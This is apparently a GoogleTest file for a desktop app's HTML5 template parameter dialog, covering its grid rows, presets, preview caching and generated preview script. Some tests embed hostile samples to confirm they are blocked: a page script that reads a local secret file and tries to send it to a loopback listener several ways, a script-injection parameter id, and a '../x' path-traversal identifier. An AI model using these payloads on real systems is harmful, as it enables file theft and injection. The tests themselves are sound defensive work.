// The template parameter editor on a real X server with the real browser engine: the grid's
// rows and bounds, what one change triggers, the presets, the preview export cached in the
// user's data folder, and the script that reaches the page.
#include <algorithm>
#include <chrono>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <memory>
#include <string>
#include <vector>

#include <gtest/gtest.h>
#include <wx/app.h>
#include <wx/button.h>
#include <wx/choice.h>
#include <wx/display.h>
#include <wx/intl.h>
#include <wx/log.h>
#include <wx/modalhook.h>
#include <wx/propgrid/advprops.h>
#include <wx/propgrid/props.h>
#include <wx/splitter.h>
#include <wx/textdlg.h>
#include <wx/utils.h>
#include <wx/webview.h>
#include <wx/wfstream.h>
#include <wx/zipstrm.h>

#include "core/kxconfig.h"
#include "core/kxconfigstable.h"
#include "core/kxlanguage.h"
#include "export/html5/dialogs/kxajaxparamgridmanager.h"
#include "export/html5/dialogs/kxtemplateparamgriddlg.h"
#include "export/html5/kxexporttemplate.h"
#include "tests/support/loopbackhttp.h"
#include "tests/support/testsupport.h"
#include "tests/support/wxguienv.h"
#include "tests/support/wxtestenv.h"

namespace fs = std::filesystem;

namespace {

const auto* const kGridEnv =
    testing::AddGlobalTestEnvironment(new kxtest::WxGuiEnvironment(kxtest::GuiOptions{.graphics = true}));

constexpr const char* kGridUuid = "9a1c2a8e-3b4d-4c55-9a1e-7d2f0b9c4e66";

wxString GridP(const fs::path& p)
{
    return wxString::FromUTF8(p.string());
}

// The player page of the test template: the parameters from the export, and an update call
// that counts.
const char* const kGridPlayerPage =
    "<html><head><script src=\"player/data.js\"></script>\n"
    "<script>var UI = {UpdateTemplateParamsChanged: function() { window.kxUpdates = (window.kxUpdates || 0) + 1; }};"
    "</script></head><body>{$width}x{$height}</body></html>\n";

const char* const kGridParams =
    "[{\"id\":\"b\",\"name\":\"Flag\",\"datatype\":\"bool\",\"value\":true},"
    "{\"id\":\"c\",\"name\":\"Colour\",\"datatype\":\"color\",\"value\":\"#FF0000\"},"
    "{\"id\":\"n\",\"name\":\"Number\",\"datatype\":\"integer\",\"value\":5,\"min\":1,\"max\":10},"
    "{\"id\":\"t\",\"name\":\"Choice\",\"datatype\":\"text\",\"valuelist\":[\"A\",\"B\",\"C\"],\"value\":2},"
    "{\"id\":\"f\",\"name\":\"Ratio\",\"datatype\":\"float\",\"value\":1.5},"
    "{\"id\":\"s\",\"name\":\"Text\",\"datatype\":\"text\",\"value\":\"hello\"},"
    "{\"id\":\"hidden\",\"name\":\"Hidden\",\"datatype\":\"text\",\"value\":\"x\",\"editable\":false}]";

// A package with the parameters above and two presets; a broken one names a file that is not
// in the archive, so its export fails.
void MakeGridTemplate(const fs::path& path, const std::string& uuid, bool broken = false)
{
    std::string files = "{\"src\":\"kxplayer.html\",\"dest\":\"kxplayer.html\",\"type\":\"text\",\"action\":\"process\"},"
                        "{\"src\":\"player/data.js\",\"dest\":\"player/data.js\",\"type\":\"text\",\"action\":\"process\"}";
    if (broken)
        files += ",{\"src\":\"missing.js\",\"dest\":\"missing.js\",\"type\":\"text\",\"action\":\"process\"}";
    const std::string manifest = "{\"template\":{\"name\":\"G\",\"uuid\":\"" + uuid +
                                 "\",\"entry\":\"demo.html\"},\"params\":" + kGridParams + ",\"files\":[" + files +
                                 "],\"presets\":[{\"id\":\"p1\",\"name\":\"One\",\"n\":1},"
                                 "{\"id\":\"p2\",\"name\":\"Two\",\"n\":2}]}";
    const std::string data = "var TemplateParams = {$template_params};";
    wxFileOutputStream file(GridP(path));
    wxZipOutputStream zip(file);
    zip.PutNextEntry("manifest.json");
    zip.Write(manifest.data(), manifest.size());
    zip.PutNextEntry("kxplayer.html");
    zip.Write(kGridPlayerPage, strlen(kGridPlayerPage));
    zip.PutNextEntry("player/data.js");
    zip.Write(data.data(), data.size());
    zip.Close();
}

// Counts what one change triggers and opens the protected windows to the test.
class CountingParamDlg : public CKXTemplateParamGridDlg
{
public:
    CountingParamDlg() : CKXTemplateParamGridDlg(nullptr) {}
    void UpdatePreview() override
    {
        ++updates;
        CKXTemplateParamGridDlg::UpdatePreview();
    }
    void SelectMatchingPreset() override
    {
        ++matches;
        CKXTemplateParamGridDlg::SelectMatchingPreset();
    }
    wxChoice* Presets() const { return m_presetChoice; }
    CKXAjaxParamGridManager* Grid() const { return m_paramGrid; }
    wxWebView* View() const { return m_webView; }
    wxButton* SaveButton() const { return m_saveButton; }
    wxButton* OkButton() const { return m_okButton; }
    wxButton* DeleteButton() const { return m_deleteButton; }
    KXExportTemplateParam* Param(const wxString& id) const { return m_paramGrid->FindParam(id); }
    // Unbinds the layout's own sash handler; true when it was still bound.
    bool LayoutSashHandlerWasBound()
    {
        return m_splitter->Unbind(wxEVT_IDLE, &CountingParamDlg::OnSplitterIdle,
                                  static_cast<CKXAjaxTemplateEditorDlgUI*>(this));
    }
    bool DeleteEnabled()
    {
        m_deleteButton->UpdateWindowUI();
        return m_deleteButton->IsEnabled();
    }
    void Click(wxButton* button)
    {
        wxCommandEvent event(wxEVT_BUTTON, button->GetId());
        event.SetEventObject(button);
        button->GetEventHandler()->ProcessEvent(event);
    }
    void Choose(int index)
    {
        m_presetChoice->SetSelection(index);
        wxCommandEvent event(wxEVT_CHOICE, m_presetChoice->GetId());
        event.SetEventObject(m_presetChoice);
        event.SetInt(index);
        m_presetChoice->GetEventHandler()->ProcessEvent(event);
    }

    // Where a preview that never came stands, for the failure message.
    std::string PreviewState() const
    {
        return std::string("exporting: ") + (IsGeneratingPreview() ? "yes" : "no") + ", page: \"" +
               m_webView->GetCurrentURL().utf8_string() + "\", busy: " + (m_webView->IsBusy() ? "yes" : "no");
    }

    int updates = 0;
    int matches = 0;
};


template <class Pred>
bool GridPumpUntil(Pred pred, std::chrono::seconds timeout = std::chrono::seconds(90))
{
    const auto end = std::chrono::steady_clock::now() + timeout;
    while (!pred()) {
        if (std::chrono::steady_clock::now() > end)
            return false;
        wxTheApp->Yield(true);
        wxMilliSleep(5);
    }
    return true;
}

class TemplateParamGrid : public testing::Test
{
protected:
    void SetUp() override
    {
        // A log window would wait for a click nobody makes.
        delete wxLog::SetActiveTarget(new wxLogStderr);
        ASSERT_TRUE(KXConfig::Get()->InitConfigurations());
        MakeGridTemplate(m_dir.Path() / "g.mwt", kGridUuid);
        ASSERT_TRUE(m_template.Open(GridP(m_dir.Path() / "g.mwt"))) << m_template.GetLastError();
    }
    void TearDown() override
    {
        m_template.Close();
        KXSingleton<KXLanguage>::DestroyInstance();
        KXSingleton<KXConfig>::DestroyInstance();
    }
    // A dialog bound to the template, shown so that it gets its idle events.
    std::unique_ptr<CountingParamDlg> Open(KXExportTemplate& tpl, bool show)
    {
        auto dlg = std::make_unique<CountingParamDlg>();
        dlg->SetTemplate(&tpl);
        if (show)
            dlg->Show();
        dlg->updates = dlg->matches = 0;
        return dlg;
    }
    fs::path PreviewFolder(const std::string& uuid) const
    {
        return fs::path(KXConfig::Get()->GetUserDataDir().utf8_string()) / "ajax" / "4_1_0" / uuid;
    }

    kxtest::TempHome m_home;
    kxtest::TempDir m_dir;
    KXExportTemplate m_template;
};

} // namespace

TEST_F(TemplateParamGrid, RowsFollowTheParameterKindsAndEditsGoStraightIntoTheCopies)
{
    auto dlg = Open(m_template, false);
    CKXAjaxParamGridManager* grid = dlg->Grid();
    EXPECT_EQ(grid->GetPageCount(), 1u);
    EXPECT_EQ(grid->GetPageName(0), "Parameters");
    EXPECT_EQ(grid->GetPropertyByName("hidden"), nullptr) << "a parameter that is not editable has no row";
    EXPECT_NE(dynamic_cast<wxBoolProperty*>(grid->GetPropertyByName("b")), nullptr);
    EXPECT_NE(dynamic_cast<wxColourProperty*>(grid->GetPropertyByName("c")), nullptr);
    EXPECT_NE(dynamic_cast<wxIntProperty*>(grid->GetPropertyByName("n")), nullptr);
    EXPECT_NE(dynamic_cast<wxFloatProperty*>(grid->GetPropertyByName("f")), nullptr);
    EXPECT_NE(dynamic_cast<wxStringProperty*>(grid->GetPropertyByName("s")), nullptr);
    EXPECT_EQ(grid->GetPropertyByName("n")->GetLabel(), "Number");

    // A text list with "value" 2 shows the third entry; choosing the first stores the index 0.
    wxPGProperty* list = grid->GetPropertyByName("t");
    ASSERT_NE(dynamic_cast<wxEnumProperty*>(list), nullptr);
    EXPECT_EQ(list->GetValueAsString(), "C");
    EXPECT_TRUE(grid->ChangePropertyValue("t", 0L));
    EXPECT_TRUE(dlg->Param("t")->GetValueJSON().IsInt());
    EXPECT_EQ(dlg->Param("t")->GetValueJSON().AsInt(), 0);
    EXPECT_EQ(dlg->Param("t")->GetValueAsText(), "A");

    // Bounds 1 to 10: 11 and 0 are refused and leave the value, 10 is taken.
    for (long refused : {11L, 0L}) {
        EXPECT_FALSE(grid->ChangePropertyValue("n", refused)) << refused;
        EXPECT_EQ(dlg->Param("n")->GetIntValue(), 5) << refused;
    }
    EXPECT_TRUE(grid->ChangePropertyValue("n", 10L));
    EXPECT_EQ(dlg->Param("n")->GetIntValue(), 10);

    // A float is stored as the double of the single-precision number.
    EXPECT_TRUE(grid->ChangePropertyValue("f", 0.1));
    EXPECT_EQ(dlg->Param("f")->GetValueJSON().AsDouble(), double(0.1f));

    wxVariant blue;
    blue << wxColour(0, 0, 255);
    EXPECT_TRUE(grid->ChangePropertyValue("c", blue));
    EXPECT_EQ(dlg->Param("c")->GetValueAsText(), "rgb(0, 0, 255)");
    EXPECT_TRUE(grid->ChangePropertyValue("b", false));
    EXPECT_FALSE(dlg->Param("b")->GetBoolValue());
    EXPECT_TRUE(grid->ChangePropertyValue("s", wxString("bye")));
    EXPECT_EQ(dlg->Param("s")->GetValueAsText(), "bye");

    // The template itself changes only with OK.
    EXPECT_EQ(m_template.GetParam(2)->GetIntValue(), 5);
    dlg->Click(dlg->OkButton());
    EXPECT_EQ(m_template.GetParam(2)->GetIntValue(), 10);
    EXPECT_EQ(m_template.GetParam(3)->GetIndexValue(), 0);
}

TEST_F(TemplateParamGrid, EachChangeReselectsThePresetAndUpdatesThePreviewOnce)
{
    auto dlg = Open(m_template, false);
    wxChoice* presets = dlg->Presets();
    ASSERT_EQ(presets->GetCount(), 3u);
    EXPECT_EQ(presets->GetString(0), "One");
    EXPECT_EQ(presets->GetString(1), "Two");
    EXPECT_EQ(presets->GetString(2), "Custom");
    EXPECT_EQ(presets->GetSelection(), 2) << "n is 5: neither preset matches";

    ASSERT_TRUE(dlg->Grid()->ChangePropertyValue("n", 2L));
    EXPECT_EQ(dlg->matches, 1);
    EXPECT_EQ(dlg->updates, 1);
    EXPECT_EQ(presets->GetSelection(), 1);

    // A refused value triggers nothing.
    EXPECT_FALSE(dlg->Grid()->ChangePropertyValue("n", 11L));
    EXPECT_EQ(dlg->matches, 1);
    EXPECT_EQ(dlg->updates, 1);

    ASSERT_TRUE(dlg->Grid()->ChangePropertyValue("s", wxString("other")));
    EXPECT_EQ(dlg->matches, 2);
    EXPECT_EQ(dlg->updates, 2);
    EXPECT_EQ(presets->GetSelection(), 1) << "the presets do not name s";

    // Choosing a preset applies it to the copies and the rows, and updates once.
    dlg->Choose(0);
    EXPECT_EQ(dlg->Param("n")->GetIntValue(), 1);
    EXPECT_EQ(dlg->Grid()->GetPropertyByName("n")->GetValue().GetLong(), 1);
    EXPECT_EQ(dlg->updates, 3);
}

TEST_F(TemplateParamGrid, UserPresetsAreProposedInsertedBeforeCustomDeletableAndStored)
{
    {
        auto dlg = Open(m_template, false);
        EXPECT_FALSE(dlg->DeleteEnabled()) << "Custom";
        dlg->Choose(0);
        EXPECT_FALSE(dlg->DeleteEnabled()) << "a template preset";
        ASSERT_TRUE(dlg->Grid()->ChangePropertyValue("n", 7L));

        // The name box stands in the middle of the screen, wherever the editor is (a hidden
        // parent would not show the difference).
        dlg->Move(0, 0);
        dlg->Show();
        kxtest::TextEntryAnswer answer;
        dlg->Click(dlg->SaveButton());
        ASSERT_EQ(answer.proposed.size(), 1u);
        EXPECT_EQ(answer.proposed[0], "Preset 4");
        const wxPoint middle = wxDisplay(dlg.get()).GetClientArea().GetPosition() +
                               wxDisplay(dlg.get()).GetClientArea().GetSize() / 2;
        const wxPoint boxMiddle = answer.placed[0].GetPosition() + answer.placed[0].GetSize() / 2;
        EXPECT_LE(std::abs(boxMiddle.x - middle.x), 1) << boxMiddle.x << " for " << middle.x;
        EXPECT_LE(std::abs(boxMiddle.y - middle.y), 1) << boxMiddle.y << " for " << middle.y;
        wxChoice* presets = dlg->Presets();
        ASSERT_EQ(presets->GetCount(), 4u);
        EXPECT_EQ(presets->GetString(2), "Preset 4");
        EXPECT_EQ(presets->GetSelection(), 2);
        EXPECT_EQ(presets->GetString(3), "Custom");
        EXPECT_TRUE(dlg->DeleteEnabled()) << "a user preset";
        dlg->Choose(3);
        EXPECT_FALSE(dlg->DeleteEnabled());
        dlg->Choose(1);
        EXPECT_FALSE(dlg->DeleteEnabled());
    }
    // Stored when the dialog closed (nothing was confirmed with OK), offered again.
    const wxJSONValue stored =
        KXConfig::Get()->GetConfigTable()->GetJSONValue(CKXTemplateParamGridDlg::GetUserPresetsKey(kGridUuid));
    ASSERT_TRUE(stored.IsArray());
    ASSERT_EQ(stored.Size(), 1);
    EXPECT_EQ(stored.ItemAt(0)["name"].AsString(), "Preset 4");
    EXPECT_EQ(stored.ItemAt(0)["n"].AsInt(), 7);
    EXPECT_EQ(stored.ItemAt(0)["id"].AsString().length(), 36u);
    EXPECT_EQ(m_template.GetParam(2)->GetIntValue(), 5) << "the template is untouched without OK";

    auto dlg = Open(m_template, false);
    wxChoice* presets = dlg->Presets();
    ASSERT_EQ(presets->GetCount(), 4u);
    EXPECT_EQ(presets->GetString(2), "Preset 4");
    dlg->Choose(2);
    EXPECT_EQ(dlg->Param("n")->GetIntValue(), 7);
    // Deleting selects and applies what takes its place: here "Custom", which applies nothing.
    dlg->Click(dlg->DeleteButton());
    ASSERT_EQ(presets->GetCount(), 3u);
    EXPECT_EQ(presets->GetSelection(), 2);
    EXPECT_EQ(presets->GetString(2), "Custom");
    EXPECT_EQ(dlg->Param("n")->GetIntValue(), 7);
    dlg.reset();
    EXPECT_EQ(KXConfig::Get()->GetConfigTable()->GetJSONValue(CKXTemplateParamGridDlg::GetUserPresetsKey(kGridUuid)).Size(),
              0);
}

TEST_F(TemplateParamGrid, TheFirstIdleAloneSetsTheSash)
{
    CountingParamDlg dlg;
    EXPECT_FALSE(dlg.LayoutSashHandlerWasBound());
}

TEST_F(TemplateParamGrid, BindingAnotherTemplateKeepsTheUserPresetsOfTheOneBefore)
{
    const wxString key = CKXTemplateParamGridDlg::GetUserPresetsKey(kGridUuid);
    wxJSONValue mine;
    mine["id"] = "u1";
    mine["name"] = "Mine";
    mine["n"] = 3;
    wxJSONValue list(wxJSONTYPE_ARRAY);
    list.Append(mine);
    KXConfig::Get()->GetConfigTable()->SetJSON(key, list);
    MakeGridTemplate(m_dir.Path() / "other.mwt", "0b6f3c1d-2e4a-4f8b-9c7d-5a1e2f3b4c5d");
    KXExportTemplate other;
    ASSERT_TRUE(other.Open(GridP(m_dir.Path() / "other.mwt"))) << other.GetLastError();
    {
        auto dlg = Open(m_template, false);
        dlg->SetTemplate(&other);
        EXPECT_EQ(dlg->Presets()->GetCount(), 3u) << "the other template has no user presets";
        dlg->SetTemplate(&m_template);
        ASSERT_EQ(dlg->Presets()->GetCount(), 4u);
        EXPECT_EQ(dlg->Presets()->GetString(2), "Mine");
    }
    const wxJSONValue stored = KXConfig::Get()->GetConfigTable()->GetJSONValue(key);
    ASSERT_TRUE(stored.IsArray());
    ASSERT_EQ(stored.Size(), 1);
    EXPECT_EQ(stored.ItemAt(0)["name"].AsString(), "Mine");
    other.Close();
}

TEST(TemplatePreviewScript, ValuesBecomeScriptMembersWithJsonTextsAndCLocaleNumbers)
{
    const auto param = [](const char* json) {
        KXTemplateParamList params;
        auto p = std::make_unique<KXExportTemplateParam>();
        EXPECT_TRUE(p->FromJSONText(json));
        params.push_back(std::move(p));
        return CKXTemplateParamGridDlg::BuildPreviewScript(params);
    };
    const wxString tail = "UI.UpdateTemplateParamsChanged();";
    struct Case
    {
        const char* param;
        const char* script;
    } cases[] = {
        {"{\"id\":\"i\",\"datatype\":\"integer\",\"value\":-3}", "TemplateParams[\"i\"]=-3;"},
        {"{\"id\":\"f\",\"datatype\":\"float\",\"value\":2.5}", "TemplateParams[\"f\"]=2.500000;"},
        {"{\"id\":\"l\",\"datatype\":\"integer\",\"valuelist\":[10,20,30],\"value\":1}", "TemplateParams[\"l\"]=1;"},
        {"{\"id\":\"s\",\"datatype\":\"text\",\"value\":\"a\\\"b</script>\\\\\"}",
         "TemplateParams[\"s\"]=\"a\\\"b\\u003c/script>\\\\\";"},
        {"{\"id\":\"x\\\"];alert(1);//\",\"datatype\":\"bool\",\"value\":false}",
         "TemplateParams[\"x\\\"];alert(1);//\"]=false;"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(param(c.param), wxString(c.script) + tail) << c.param;

    // A float in a decimal-comma locale still has its point.
    {
        wxLocale locale;
        if (locale.Init(wxLANGUAGE_GERMAN, wxLOCALE_DONT_LOAD_DEFAULT)) {
            EXPECT_EQ(param("{\"id\":\"f\",\"datatype\":\"float\",\"value\":0.25}"), "TemplateParams[\"f\"]=0.250000;" + tail);
        }
    }

    KXTemplateParamList params;
    for (const char* json : {"{\"id\":\"b\",\"datatype\":\"bool\",\"value\":true}",
                             "{\"id\":\"c\",\"datatype\":\"color\",\"value\":\"#FF0000\"}"}) {
        params.push_back(std::make_unique<KXExportTemplateParam>());
        ASSERT_TRUE(params.back()->FromJSONText(json));
    }
    EXPECT_EQ(CKXTemplateParamGridDlg::BuildPreviewScript(params),
              "TemplateParams[\"b\"]=true;TemplateParams[\"c\"]=\"rgb(255, 0, 0)\";UI.UpdateTemplateParamsChanged();");
}

TEST_F(TemplateParamGrid, ThePreviewIsExportedOnceAndTextsArriveUnchanged)
{
    const fs::path folder = PreviewFolder(kGridUuid);
    {
        auto dlg = Open(m_template, true);
        ASSERT_TRUE(GridPumpUntil([&] { return dlg->IsPreviewLoaded(); }))
            << "the preview page never loaded: " << dlg->PreviewState();
        EXPECT_EQ(dlg->GetPreviewFolder(), GridP(folder));
        EXPECT_TRUE(fs::exists(folder / "demo.html"));
        EXPECT_FALSE(dlg->IsGeneratingPreview());
        EXPECT_GE(dlg->updates, 1) << "a loaded page gets the current values";

        const wxString text = "say \"hi\" </script><b>\\ ünï";
        ASSERT_TRUE(dlg->Grid()->ChangePropertyValue("s", text));
        wxString back;
        ASSERT_TRUE(dlg->View()->RunScript("TemplateParams[\"s\"]", &back));
        EXPECT_EQ(back, text);
        ASSERT_TRUE(dlg->View()->RunScript("String(TemplateParams[\"n\"]) + '/' + TemplateParams[\"c\"] + '/' + window.kxUpdates",
                                           &back));
        EXPECT_EQ(back.BeforeLast('/'), "5/rgb(255, 0, 0)");
        EXPECT_GE(back.AfterLast('/'), "2");
    }
    // Reopened: the cached page is shown as it is, nothing is exported again.
    std::string page = kxtest::ReadBytes(folder / "demo.html");
    page.insert(page.find("</body>"), "<p id=\"cached\"></p>");
    std::ofstream(folder / "demo.html", std::ios::trunc) << page;
    auto dlg = Open(m_template, true);
    ASSERT_TRUE(GridPumpUntil([&] { return dlg->IsPreviewLoaded(); })) << dlg->PreviewState();
    EXPECT_FALSE(dlg->IsGeneratingPreview());
    EXPECT_EQ(kxtest::ReadBytes(folder / "demo.html"), page);
    wxString cached;
    ASSERT_TRUE(dlg->View()->RunScript("document.getElementById('cached') ? 'yes' : 'no'", &cached));
    EXPECT_EQ(cached, "yes");
}

TEST_F(TemplateParamGrid, AHostilePreviewPageReadsNoFileAndReachesNoNetwork)
{
    kxtest::LoopbackHttpServer sink("ok");
    ASSERT_NE(sink.Port(), 0);
    const fs::path secret = m_dir.Path() / "secret.txt";
    std::ofstream(secret) << "the user's secret";
    // The template's page as the preview shows it: it reads a local file every way it can
    // and sends what it got to a listener every way it can.
    const std::string page =
        "<html><head><script>\n"
        "window.kxResult = 'pending';\n"
        "const secret = 'file://" + secret.string() + "', sink = '" + sink.Base() + "';\n"
        "async function attempt() {\n"
        "  let read = 'blocked';\n"
        "  try { const r = await fetch(secret); read = await r.text(); } catch (e) {}\n"
        "  try { const x = new XMLHttpRequest(); x.open('GET', secret, false); x.send();\n"
        "        if (x.responseText) read = x.responseText; } catch (e) {}\n"
        "  try { const x = new XMLHttpRequest(); x.open('GET', '../../../../../../../../' + secret.substring(8), false);\n"
        "        x.send(); if (x.status == 200) read = x.responseText; } catch (e) {}\n"
        "  const d = encodeURIComponent(read);\n"
        "  const sent = [fetch(sink + '/fetch?d=' + d, {mode: 'no-cors'}).catch(() => {}),\n"
        "    new Promise(done => { const i = new Image(); i.onload = i.onerror = done; i.src = sink + '/img?d=' + d; }),\n"
        "    new Promise(done => { const s = document.createElement('script'); s.onload = s.onerror = done;\n"
        "                          s.src = sink + '/script?d=' + d; document.head.appendChild(s); }),\n"
        "    new Promise(done => { const f = document.createElement('iframe'); f.onload = f.onerror = done;\n"
        "                          setTimeout(done, 3000); f.src = sink + '/frame?d=' + d; document.body.appendChild(f); })];\n"
        "  await Promise.all(sent);\n"
        "  window.kxResult = read;\n"
        "}\n"
        "window.addEventListener('load', attempt);\n"
        "</script></head><body>hostile</body></html>\n";
    const fs::path folder = PreviewFolder(kGridUuid);
    fs::create_directories(folder);
    std::ofstream(folder / "demo.html") << page;

    auto dlg = Open(m_template, true);
    ASSERT_TRUE(GridPumpUntil([&] { return dlg->IsPreviewLoaded(); }))
        << "the preview page never loaded: " << dlg->PreviewState();
    wxString result;
    ASSERT_TRUE(GridPumpUntil([&] { return dlg->View()->RunScript("window.kxResult", &result) && result != "pending"; }));
    EXPECT_EQ(result, "blocked");
    for (const std::string& request : sink.Requests())
        ADD_FAILURE() << "reached the listener: " << request;

    // Going there instead of loading from there is refused as well.
    bool asked = false;
    dlg->View()->Bind(wxEVT_WEBVIEW_NAVIGATING, [&](wxWebViewEvent& event) {
        asked = asked || event.GetURL().StartsWith(sink.Base());
        event.Skip();
    });
    ASSERT_TRUE(dlg->View()->RunScript("location.href = '" + sink.Base() + "/go?d=x'; 'sent'", &result));
    ASSERT_TRUE(GridPumpUntil([&] { return asked && !dlg->View()->IsBusy(); }));
    ASSERT_TRUE(dlg->View()->RunScript("document.body.textContent.trim()", &result));
    EXPECT_EQ(result, "hostile");
    EXPECT_TRUE(sink.Requests().empty());
}

TEST_F(TemplateParamGrid, AFailedPreviewLeavesNoFolderAndIsTriedAgain)
{
    const std::string uuid = "1b2c2a8e-3b4d-4c55-9a1e-7d2f0b9c4e67";
    MakeGridTemplate(m_dir.Path() / "broken.mwt", uuid, true);
    KXExportTemplate broken;
    ASSERT_TRUE(broken.Open(GridP(m_dir.Path() / "broken.mwt")));
    const fs::path folder = PreviewFolder(uuid);
    // A sibling folder of an other template stays whatever happens.
    fs::create_directories(PreviewFolder(kGridUuid));
    std::ofstream(PreviewFolder(kGridUuid) / "keep.txt") << "keep";
    {
        kxtest::ScopedCapture capture;
        auto dlg = Open(broken, true);
        ASSERT_TRUE(GridPumpUntil([&] {
            return std::any_of(capture.log.records.begin(), capture.log.records.end(),
                               [](const auto& r) { return r.msg.Contains("Error while generating preview..."); });
        }));
        EXPECT_FALSE(dlg->IsGeneratingPreview());
        EXPECT_FALSE(fs::exists(folder));
        EXPECT_FALSE(dlg->IsPreviewLoaded());
    }
    EXPECT_TRUE(fs::exists(PreviewFolder(kGridUuid) / "keep.txt"));
    broken.Close();

    MakeGridTemplate(m_dir.Path() / "fixed.mwt", uuid);
    KXExportTemplate fixed;
    ASSERT_TRUE(fixed.Open(GridP(m_dir.Path() / "fixed.mwt")));
    auto dlg = Open(fixed, true);
    ASSERT_TRUE(GridPumpUntil([&] { return dlg->IsPreviewLoaded(); })) << dlg->PreviewState();
    EXPECT_TRUE(fs::exists(folder / "demo.html"));
    dlg.reset();
    fixed.Close();
}

TEST_F(TemplateParamGrid, AnIdentifierThatIsNoUuidGivesNoPreviewAndTouchesNoFolder)
{
    for (const char* uuid : {"../x", "", "abc/def", "a b"})
        EXPECT_EQ(CKXTemplateParamGridDlg::GetPreviewFolderFor(uuid), "") << uuid;
    EXPECT_EQ(CKXTemplateParamGridDlg::GetPreviewFolderFor("ABCdef-0123"), GridP(PreviewFolder("ABCdef-0123")));

    const fs::path ajax = fs::path(KXConfig::Get()->GetUserDataDir().utf8_string()) / "ajax";
    fs::create_directories(ajax / "x");
    std::ofstream(ajax / "x" / "keep.txt") << "keep";
    MakeGridTemplate(m_dir.Path() / "evil.mwt", "../x", true);
    KXExportTemplate evil;
    ASSERT_TRUE(evil.Open(GridP(m_dir.Path() / "evil.mwt")));
    {
        kxtest::ScopedCapture capture;
        auto dlg = Open(evil, true);
        GridPumpUntil([] { return false; }, std::chrono::seconds(2));
        EXPECT_FALSE(dlg->IsGeneratingPreview());
        EXPECT_EQ(dlg->GetPreviewFolder(), "");
    }
    EXPECT_TRUE(fs::exists(ajax / "x" / "keep.txt"));
    std::vector<std::string> entries;
    for (const auto& e : fs::recursive_directory_iterator(ajax))
        entries.push_back(fs::relative(e.path(), ajax).string());
    std::sort(entries.begin(), entries.end());
    EXPECT_EQ(entries, (std::vector<std::string>{"x", "x/keep.txt"}));
    evil.Close();
}

TEST_F(TemplateParamGrid, APreviewExportCutShortIsNotKeptAsTheCache)
{
    const fs::path folder = PreviewFolder(kGridUuid);
    auto dlg = Open(m_template, true);
    // The first idle event starts the export; the dialog closes before its end is heard.
    ASSERT_TRUE(GridPumpUntil([&] { return dlg->IsGeneratingPreview(); }));
    dlg.reset();
    EXPECT_FALSE(fs::exists(folder));
    EXPECT_TRUE(fs::exists(folder.parent_path())) << "only the template's own folder goes";
}

TEST_F(TemplateParamGrid, TheStandardTemplatesPreviewTakesEditedColoursAndChoices)
{
    KXExportTemplate standard;
    ASSERT_TRUE(standard.Open(GridP(fs::path(PELLORA_TEMPLATES_DIR) / "html5/Standard.mwt"))) << standard.GetLastError();
    auto dlg = Open(standard, true);
    ASSERT_TRUE(GridPumpUntil([&] { return dlg->IsPreviewLoaded(); })) << dlg->PreviewState();
    const auto look = [&] {
        wxString out;
        EXPECT_TRUE(dlg->View()->RunScript(
            "const bar = document.getElementById('kx-toolbar');"
            "getComputedStyle(bar).backgroundColor + '|' + document.getElementById('kx-player').classList.contains('kx-toolbar-top')",
            &out));
        return out.utf8_string();
    };
    EXPECT_EQ(look(), "rgb(43, 47, 54)|false");
    wxVariant red;
    red << wxColour(255, 0, 0);
    ASSERT_TRUE(dlg->Grid()->ChangePropertyValue("toolbar_color", red));
    ASSERT_TRUE(dlg->Grid()->ChangePropertyValue("toolbar_position", 1L));
    EXPECT_EQ(look(), "rgb(255, 0, 0)|true");
    dlg.reset();
    standard.Close();
}
